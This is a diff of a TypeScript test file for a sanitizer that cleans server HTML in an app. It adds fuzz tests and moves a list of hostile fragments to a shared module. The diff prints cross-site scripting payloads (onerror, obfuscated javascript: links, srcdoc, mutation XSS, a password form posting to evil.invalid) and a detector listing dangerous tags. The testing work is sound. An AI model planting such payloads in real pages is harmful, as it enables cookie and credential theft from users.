@@ -1,5 +1,8 @@
+import fc from 'fast-check';
 import { describe, expect, it } from 'vitest';
 import { articleContent, bookingFragment } from '../../content-server/fragments.ts';
+import { checkCalls, checkShown, markupArea, OPERATIONS } from '../../fuzz/targets/markup.ts';
+import { HOSTILE, unsafeParts } from '../testing/hostile-markup.ts';
 import { appPhone } from '../testing/phone.ts';
 import { findCalls, scriptOfAddress } from './markup-calls.ts';
 import { showMarkup } from './safe-markup.ts';
@@ -38,37 +41,6 @@ async function markupScreen() {
   };
   return { phone, screen, log, tapAll };
 }
-
-/** Whatever in `area` could run script or send a form, one line each. */
-function unsafeParts(area: Element): string[] {
-  const found: string[] = [];
-  for (const element of area.querySelectorAll('*')) {
-    const tag = element.localName;
-    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'textarea', 'select', 'style', 'base', 'meta', 'link'].includes(tag)) found.push(`<${tag}>`);
-    for (const { name, value } of element.attributes) {
-      if (/^on/i.test(name) || name === 'srcdoc' || name === 'formaction' || name === 'action') found.push(`${tag} ${name}`);
-      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(value.replace(/[\t\n\r]/g, ''))) found.push(`${tag} ${name}=${value}`);
-    }
-  }
-  return found;
-}
-
-// [what, fragment, runs when shown raw on this fake platform]
-const HOSTILE: [string, string, boolean][] = [
-  ['a script element', '<p>新闻</p><script>hit("script")</script>', false],
-  ['a picture with onerror', '<img src="http://nowhere.invalid/x.png" onerror="hit(\'onerror\')">', false],
-  ['an svg with onload', '<svg onload="hit(\'svg\')"><circle r="4" onclick="hit(\'svg click\')"/></svg>', true],
-  ['a javascript: link', '<a href="javascript:hit(\'link\')">点这里</a>', true],
-  ['a javascript: link hidden by blanks and case', '<a href=" JaVa&#x09;Script:hit(\'mixed link\')">点这里</a>', true],
-  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hit(\'srcdoc\')</script>"></iframe>', true],
-  ['an onclick on plain text', '<b onclick="hit(\'onclick\')">粗体</b>', true],
-  ['a form that posts elsewhere', '<form action="http://evil.invalid/steal"><input name="password"><button formaction="javascript:hit(\'formaction\')">提交</button></form>', false],
-  ['a style sheet that hides the screen', '<style>body{display:none}</style><p>正文</p>', false],
-  ['an svg link to script', '<svg><a xlink:href="javascript:hit(\'svg link\')"><text>x</text></a></svg>', false],
-  ['a mathml link to script', '<math><mi xlink:href="javascript:hit(\'math\')" href="javascript:hit(\'math\')">x</mi></math>', false],
-  ['markup that closes an attribute early', '<img src="x" alt="&quot; onerror=&quot;hit(1)">', false],
-  ['a mood control that also carries script', '<a href="javascript:hit(\'mood link\')" onclick="hit(\'mood\');faceChange(2)">开心</a>', true],
-];
 
 describe('server markup, hostile fragments', () => {
   it.each(HOSTILE)('%s runs nothing and leaves nothing that could run', async (_, fragment, runsRaw) => {
@@ -200,5 +172,53 @@ describe('reading a handler', () => {
     ['', null],
   ])('the address %j runs %j', (address, script) => {
     expect(scriptOfAddress(address)).toBe(script);
+  });
+});
+
+/** A literal argument as the server's markup may write it, and the text the operation receives for it. */
+const literal = fc.oneof(
+  fc.string({ unit: 'binary', maxLength: 8 }).map((value) => [JSON.stringify(value), value] as const),
+  fc.string({ unit: 'binary', maxLength: 8 }).map((value) => [`'${value.replace(/[\\'\n\r\u2028\u2029]/g, (sign) => `\\u${sign.charCodeAt(0).toString(16).padStart(4, '0')}`)}'`, value] as const),
+  fc.double({ noNaN: true, noDefaultInfinity: true }).map((value) => [String(value), String(value)] as const),
+);
+/** One statement of a handler: a call of an offered operation with literals (kept), or code that must be left out. */
+const statement = fc.oneof(
+  fc.tuple(fc.constantFrom('faceChange', 'submitform'), fc.array(literal, { maxLength: 3 })).map(([name, args]) => ({ code: `${name}(${args.map(([code]) => code).join(', ')})`, call: `${name} ${JSON.stringify(args.map(([, value]) => value))}` })),
+  fc.constantFrom('hit(1)', 'window.faceChange(2)', 'faceChange(x)', 'faceChange(localStorage.user)', 'submitform(`1`)', 'alert(document.cookie)', 'faceChanges(3)', 'closeWaiting()').map((code) => ({ code, call: undefined })),
+);
+/** A fragment of server markup: tags that run script or not, handlers and addresses, any text between. */
+const fragment = fc
+  .array(
+    fc.oneof(
+      fc.tuple(fc.constantFrom('a', 'span', 'b', 'img', 'svg', 'math', 'button', 'div'), fc.array(statement, { minLength: 1, maxLength: 3 }), fc.constantFrom('onclick', 'href', 'onmouseover', 'xlink:href'))
+        .map(([tag, statements, attribute]) => {
+          const code = statements.map((s) => s.code).join('; ');
+          const value = attribute === 'href' || attribute === 'xlink:href' ? `javascript:${code}` : code;
+          return `<${tag} ${attribute}="${value.replaceAll('&', '&amp;').replaceAll('"', '&quot;')}">x</${tag}>`;
+        }),
+      fc.constantFrom(...HOSTILE.map(([, markup]) => markup), '<p>', '</div>', '<![CDATA[', '<!--', '-->', '<svg><script>hit(1)</script></svg>', '<noscript><p title="</noscript><img src=x onerror=hit(1)>">'),
+      fc.string({ maxLength: 8 }),
+    ),
+    { maxLength: 6 },
+  )
+  .map((parts) => parts.join(''));
+
+describe('server markup, for any markup', () => {
+  it('keeps nothing that runs, and a tap anywhere runs only offered operations with texts', async () => {
+    const { screen } = await markupScreen();
+    const area = markupArea(screen.document as unknown as Document);
+    fc.assert(fc.property(fragment, (markup) => checkShown(screen.document.defaultView!, area, markup)), { numRuns: 300 });
+  });
+
+  it('reads a call with literal arguments as the operation would receive them, and leaves out every other', () => {
+    fc.assert(
+      fc.property(fc.array(statement, { maxLength: 5 }), (statements) => {
+        const code = statements.map((s) => s.code).join(';');
+        checkCalls(code);
+        const read = findCalls(code, new Set(OPERATIONS)).calls.map((call) => `${call.name} ${JSON.stringify(call.args)}`);
+        expect(read).toEqual(statements.flatMap((s) => (s.call ? [s.call] : [])));
+      }),
+      { numRuns: 1_000 },
+    );
   });
 });
